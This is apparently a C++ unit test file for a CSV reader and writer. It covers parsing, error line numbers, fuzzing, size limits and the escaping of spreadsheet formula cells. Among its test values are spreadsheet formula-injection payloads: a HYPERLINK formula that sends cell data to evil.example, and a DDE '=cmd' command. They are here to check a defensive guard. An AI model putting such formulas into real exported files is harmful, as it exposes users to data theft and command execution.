// The CSV reader and writer under the table import and export.
#include <gtest/gtest.h>

#include <algorithm>
#include <istream>
#include <random>
#include <utility>

#include "master/Csv.h"

namespace {

using master::CsvError;
using master::readCsv;
using Fields = std::vector<std::string>;

TEST(Csv, ReadsQuotedFieldsAndKeepsTheLineEachRecordStartsOn) {
  struct Case {
    const char* name;
    std::string text;
    std::vector<std::pair<int, Fields>> records;
  };
  const std::vector<Case> cases{
      {"plain", "a,b\n1,2\n", {{1, {"a", "b"}}, {2, {"1", "2"}}}},
      {"no final line end", "a,b\n1,2", {{1, {"a", "b"}}, {2, {"1", "2"}}}},
      {"CRLF", "a,b\r\n1,2\r\n", {{1, {"a", "b"}}, {2, {"1", "2"}}}},
      {"BOM", "\xEF\xBB\xBF" "a\n1\n", {{1, {"a"}}, {2, {"1"}}}},
      {"comma, quote and line breaks inside quotes", "a,b\n\"x,y\",\"say \"\"hi\"\"\"\n\"two\r\nlines\",z\nlast,1\n",
       {{1, {"a", "b"}}, {2, {"x,y", "say \"hi\""}}, {3, {"two\r\nlines", "z"}}, {5, {"last", "1"}}}},
      {"empty fields and empty quoted fields", ",\"\",\n", {{1, {"", "", ""}}}},
      {"empty lines are skipped", "a\n\n1\r\n\r\n2\n", {{1, {"a"}}, {3, {"1"}}, {5, {"2"}}}},
      {"lone CR is data", "a\rb,c\n", {{1, {"a\rb", "c"}}}},
      {"multibyte text", "名前,ü\n", {{1, {"名前", "ü"}}}},
  };
  for (const Case& c : cases) {
    auto got = readCsv(c.text);
    ASSERT_EQ(got.size(), c.records.size()) << c.name;
    for (size_t i = 0; i < got.size(); ++i) {
      EXPECT_EQ(got[i].line, c.records[i].first) << c.name << " record " << i;
      EXPECT_EQ(got[i].fields, c.records[i].second) << c.name << " record " << i;
    }
  }
}

TEST(Csv, RefusesMalformedTextNamingTheLine) {
  struct Case {
    const char* name;
    std::string text;
    int line;
  };
  const std::vector<Case> cases{
      {"unterminated quote names the line it opened on", "a\n1\n\"open\n2\n3\n", 3},
      {"stray quote in a plain field", "a\nx\"y\n", 2},
      {"text after the closing quote", "a\n\"x\"y\n", 2},
      {"Latin-1 byte", "a\nM\xFCller\n", 2},
      {"overlong encoding", "a\nb\n\xC0\xAF\n", 3},
      {"surrogate", "a\n\"\xED\xA0\x80\"\n", 2},
      {"cut sequence at the end", "a\n\xE6\x97", 2},
  };
  for (const Case& c : cases) {
    try {
      readCsv(c.text);
      ADD_FAILURE() << c.name << ": accepted";
    } catch (const CsvError& e) {
      EXPECT_EQ(e.line(), c.line) << c.name << ": " << e.what();
    }
  }
}

// Round trip between csvLine and readCsv over random records. The fixed seed 12 makes every run
// the same. The alphabet mixes separators, quotes, each kind of line break, multibyte characters
// and an empty piece, so cells can be empty or made only of these.
TEST(Csv, WrittenRecordsReadBackUnchanged) {
  std::mt19937 rng(12);
  const std::string alphabet[] = {"a", ",", "\"", "\r", "\n", "\r\n", " ", "é", "名", ""};
  for (int round = 0; round < 2000; ++round) {
    // 1 to 4 records per round, all of the same width of 1 to 4 fields, each cell joined from 0 to
    // 5 pieces.
    std::vector<Fields> records(1 + rng() % 4);
    std::string text;
    const size_t width = 1 + rng() % 4;
    for (auto& rec : records) {
      for (size_t f = 0; f < width; ++f) {
        std::string cell;
        for (int k = rng() % 6; k > 0; --k) cell += alphabet[rng() % std::size(alphabet)];
        rec.push_back(cell);
      }
      // A record of one empty field is an empty line, which carries nothing.
      if (width == 1 && rec[0].empty()) rec[0] = "x";
      text += master::csvLine(rec);
    }
    auto got = readCsv(text);
    // The generated text is printed on failure so the round can be reproduced.
    ASSERT_EQ(got.size(), records.size()) << text;
    for (size_t i = 0; i < got.size(); ++i) ASSERT_EQ(got[i].fields, records[i]) << text;
  }
}

// Random bytes from a set of quotes, CR/LF and bytes that start or break UTF-8 sequences, up to 29
// per round with seed 7. The reader may accept or refuse the text, but any line it reports must be
// at least 1 and no other exception may escape.
TEST(Csv, ArbitraryBytesEitherParseOrFailWithALine) {
  std::mt19937 rng(7);
  const char bytes[] = {'a', ',', '"', '\r', '\n', '\xC3', '\xA9', '\xFF', '\xE6'};
  for (int round = 0; round < 5000; ++round) {
    std::string text;
    for (int k = rng() % 30; k > 0; --k) text += bytes[rng() % sizeof bytes];
    try {
      for (const auto& r : readCsv(text)) ASSERT_GE(r.line, 1);
    } catch (const CsvError& e) {
      EXPECT_GE(e.line(), 1);
    }
  }
}

// Text made up as it is read: a head, then `body` repeated up to `size`
// bytes. Counts what the reader took, so a test sees it stop early.
class Generated : public std::streambuf {
 public:
  // `size` bounds all bytes handed out, the head included.
  Generated(std::string head, std::string body, size_t size) : head_(std::move(head)), body_(std::move(body)), left_(size) {}
  size_t taken() const { return taken_; }

 protected:
  // Each refill sends the head once, since exchange leaves head_ empty for later calls. It then
  // repeats body until the chunk holds at least 4096 bytes and cuts the chunk to what is left of
  // `size`. chunk_ is a member so the get area stays valid until the next refill.
  int_type underflow() override {
    if (left_ == 0) return traits_type::eof();
    chunk_ = head_.empty() ? std::string() : std::exchange(head_, {});
    while (chunk_.size() < 4096) chunk_ += body_;
    chunk_.resize(std::min(chunk_.size(), left_));
    left_ -= chunk_.size();
    taken_ += chunk_.size();
    setg(chunk_.data(), chunk_.data(), chunk_.data() + chunk_.size());
    // Returns the first byte without consuming it, as underflow must.
    return traits_type::to_int_type(chunk_[0]);
  }

 private:
  std::string head_, body_, chunk_;
  // taken_ counts bytes handed to the stream buffer, which can be more than the reader has
  // consumed.
  size_t left_, taken_ = 0;
};

// A line of commas or a field without end is refused as soon as it goes over
// the limit, not after it was held whole; a NUL byte is refused where it is.
TEST(Csv, ExtremeInputIsRefusedWithinTheLimits) {
  struct Case {
    const char* name;
    std::string head, body;
    int line;
    const char* said;
  };
  // 8 MiB of input is offered per case, and under 1 MiB may be taken. This shows the reader stops
  // near its limits instead of reading a whole line first.
  const size_t size = 8 << 20;
  const std::vector<Case> cases{
      {"a line of commas", "a,b\n1,2\n", ",", 3, "more than 256 fields"},
      {"an endless plain field", "a\n", "x", 2, "longer than 4096 bytes"},
      {"an endless quoted field", "a\n1\n\"", "y\ny\n", 3, "longer than 4096 bytes"},
      {"NUL in a plain field", "a,b\nok,o", std::string(1, '\0'), 2, "NUL"},
      {"NUL in a quoted field", "a\n\"x\ny", std::string(1, '\0'), 3, "NUL"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    Generated text(c.head, c.body, size);
    std::istream in(&text);
    // CsvReader pulls one record at a time from the stream, so the limits apply while reading.
    master::CsvReader reader(in);
    try {
      while (reader.next()) {
      }
      ADD_FAILURE() << "accepted";
    } catch (const CsvError& e) {
      EXPECT_EQ(e.line(), c.line) << e.what();
      EXPECT_NE(std::string(e.what()).find(c.said), std::string::npos) << e.what();
      // A refusal must not repeat the oversized input.
      EXPECT_LT(std::string(e.what()).size(), 100u);
    }
    EXPECT_LT(text.taken(), size_t(1) << 20) << "read on after the limit";
  }
}

// Up to 40 characters are quoted whole. Beyond that the value is cut to 40 characters plus "..."
// and its length. The cut counts characters, not bytes: 41 copies of 名 are 123 bytes in UTF-8, and
// 40 of them are kept.
TEST(Csv, QuotedValuesAreCutForMessages) {
  EXPECT_EQ(master::quotedValue("short"), "\"short\"");
  EXPECT_EQ(master::quotedValue(std::string(40, 'x')), "\"" + std::string(40, 'x') + "\"");
  std::string chinese;
  for (int i = 0; i < 41; ++i) chinese += "名";
  std::string forty;
  for (int i = 0; i < 40; ++i) forty += "名";
  EXPECT_EQ(master::quotedValue(chinese), "\"" + forty + "...\" (41 characters)");
}

// Cells a spreadsheet would run as formulas get a leading "'", and import
// takes exactly that one off again: every value survives the round trip.
TEST(Csv, FormulaCellsAreGuardedAndComeBackAsTheyWere) {
  struct Case {
    std::string value, cell;
  };
  // Leading =, +, -, @, tab and CR are guarded. A minus sign followed by a plain number stays as
  // it is, but "-", "-inf" and "+5" are guarded. A value that already starts with apostrophes gets
  // one more only when guarded text follows them: "'=1" becomes "''=1" while "'-12.5" is kept.
  // That is how unguardCell can always take exactly one off.
  const std::vector<Case> cases{
      {"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")", "'=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"},
      {"=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
      {"+1+1", "'+1+1"},
      {"-2+3", "'-2+3"},
      {"@SUM(A1)", "'@SUM(A1)"},
      {"\t=1", "'\t=1"},
      {"\r=1", "'\r=1"},
      {"-", "'-"},
      {"-inf", "'-inf"},
      {"+5", "'+5"},
      // Plain numbers and ordinary text stay as they are.
      {"-12.5", "-12.5"},
      {"-1e-07", "-1e-07"},
      {"12", "12"},
      {"A-1", "A-1"},
      {"", ""},
      {"名前=x", "名前=x"},
      // A value that already starts with "'" keeps its own.
      {"'hello", "'hello"},
      {"'", "'"},
      {"'-12.5", "'-12.5"},
      {"'=1", "''=1"},
      {"''@x", "'''@x"},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(master::guardCell(c.value), c.cell) << c.value;
    EXPECT_EQ(master::unguardCell(c.cell), c.value) << c.cell;
  }
}

}  // namespace
